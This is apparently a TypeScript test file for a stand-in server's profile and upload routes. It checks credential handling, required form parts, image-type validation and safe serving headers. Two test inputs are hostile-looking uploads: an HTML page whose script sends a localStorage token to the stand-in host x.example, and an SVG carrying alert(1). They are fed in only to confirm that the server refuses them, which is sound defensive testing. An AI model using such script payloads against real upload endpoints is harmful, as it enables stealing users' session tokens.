import { fetch, FormData } from "undici";

import { WEBP_BYTES } from "../../test/imageBytes";
import { useStandIn } from "../../test/standIn";
import { cardPicture } from "../cardPictures";
import { NO_PROFILE_ACCOUNT } from "../store";
import { DEFAULT_STANDIN_UPLOAD_KEY, NOT_AN_IMAGE, uploadsOf } from "./profile";

const standIn = useStandIn();

interface FileSent {
  content: BlobPart;
  type: string;
  name: string;
}

const WEBP_FILE: FileSent = {
  content: WEBP_BYTES,
  type: "image/webp",
  name: "logo.webp",
};

function formWith(part: string, file: FileSent): FormData {
  const form = new FormData();
  form.append(part, new Blob([file.content], { type: file.type }), file.name);
  return form;
}

const upload = (
  path: string,
  authorization: string,
  part = "profileLogo",
  file = WEBP_FILE,
) =>
  fetch(`${standIn().baseUrl}${path}`, {
    method: "POST",
    headers: { Authorization: authorization },
    body: formWith(part, file),
  });

describe("stand-in profile routes", () => {
  // The credentials are functions because this table is built while tests are collected; standIn()
  // is called only once a test runs.
  it.each([
    ["/api/userfile/uploadFormAssets", () => standIn().store.accounts[0].token],
    [
      "/api/userfile/uploadFormAssetsByAppKey",
      () => DEFAULT_STANDIN_UPLOAD_KEY,
    ],
  ])("%s refuses a form without a profileLogo file", async (path, auth) => {
    // The form does hold a file, but under "picture", so the refusal comes from the part's name
    // rather than from an empty form.
    const response = await upload(path, auth(), "picture");
    expect(response.status).toBe(400);
    expect(await response.json()).toEqual({
      error: 'A file part named "profileLogo" is required',
    });
    expect(uploadsOf(standIn().store)).toEqual([]);
  });

  it.each([
    ["/api/userfile/uploadFormAssets", "Bearer nobody", "Unauthorized"],
    ["/api/userfile/uploadFormAssetsByAppKey", "wrong", "Invalid upload key"],
  ])("%s refuses an unknown credential", async (path, auth, error) => {
    const response = await upload(path, auth);
    expect(response.status).toBe(401);
    expect(await response.json()).toEqual({ error });
  });

  it("accepts its default upload key and serves the file at the reference it gives", async () => {
    const response = await upload(
      "/api/userfile/uploadFormAssetsByAppKey",
      DEFAULT_STANDIN_UPLOAD_KEY,
    );
    expect(response.status).toBe(200);
    const { fileUrl } = (await response.json()) as { fileUrl: string };
    const file = await fetch(`${standIn().baseUrl}${fileUrl}`);
    expect(file.status).toBe(200);
    expect(Buffer.from(await file.arrayBuffer())).toEqual(
      Buffer.from(WEBP_BYTES),
    );
  });

  it.each([
    [
      "an HTML page",
      "<!doctype html><script>fetch('//x.example/'+localStorage.t)</script>",
      "image/png",
      "me.png",
    ],
    [
      "an SVG image",
      '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(1)</script></svg>',
      "image/svg+xml",
      "me.svg",
    ],
    ["a file of no image type", "bytes", "image/webp", "me.webp"],
  ])(
    "refuses %s, whatever type it declares",
    async (_what, content, type, name) => {
      const response = await upload(
        "/api/userfile/uploadFormAssets",
        standIn().store.accounts[0].token,
        "profileLogo",
        { content, type, name },
      );
      expect(response.status).toBe(415);
      expect(await response.json()).toEqual({ error: NOT_AN_IMAGE });
      expect(uploadsOf(standIn().store)).toEqual([]);
    },
  );

  it("serves a PNG as a PNG that runs nothing, whatever type it was sent as", async () => {
    const png = cardPicture({ seed: "upload", title: "Me" });
    const response = await upload(
      "/api/userfile/uploadFormAssets",
      standIn().store.accounts[0].token,
      "profileLogo",
      { content: new Uint8Array(png), type: "text/html", name: "me.html" },
    );
    const { fileUrl } = (await response.json()) as { fileUrl: string };
    const file = await fetch(`${standIn().baseUrl}${fileUrl}`);
    expect(file.headers.get("content-type")).toBe("image/png");
    expect(file.headers.get("x-content-type-options")).toBe("nosniff");
    expect(file.headers.get("content-security-policy")).toMatch(
      /(^|;\s*)sandbox(;|$)/,
    );
    expect(Buffer.from(await file.arrayBuffer())).toEqual(png);
  });

  it("refuses profile details without a first name", async () => {
    // The single space is trimmed to an empty string, and the route replies 400 before it writes
    // any detail.
    const response = await fetch(`${standIn().baseUrl}/api/profile`, {
      method: "POST",
      headers: { Authorization: standIn().store.accounts[0].token },
      body: new URLSearchParams({ firstName: " " }),
    });
    expect(response.status).toBe(400);
    expect(standIn().store.accounts[0].details.firstName).toBeUndefined();
  });

  it("logs the account without a profile in as such, until its details are sent", async () => {
    const base = standIn().baseUrl;
    const login = await fetch(`${base}/api/auth/login`, {
      method: "POST",
      body: new URLSearchParams(NO_PROFILE_ACCOUNT),
    });
    const session = (await login.json()) as { token: string; profile: boolean };
    expect(session.profile).toBe(false);
    const details = await fetch(`${base}/api/profile`, {
      method: "POST",
      headers: { Authorization: session.token },
      body: new URLSearchParams({
        username: NO_PROFILE_ACCOUNT.email,
        firstName: "Ann",
      }),
    });
    expect(details.status).toBe(200);
    // The same token is used again, so the changed flag must come from the account and not from a
    // second login.
    const renewed = await fetch(`${base}/api/auth/renewToken`, {
      headers: { Authorization: session.token },
    });
    expect(((await renewed.json()) as { profile: boolean }).profile).toBe(true);
  });
});
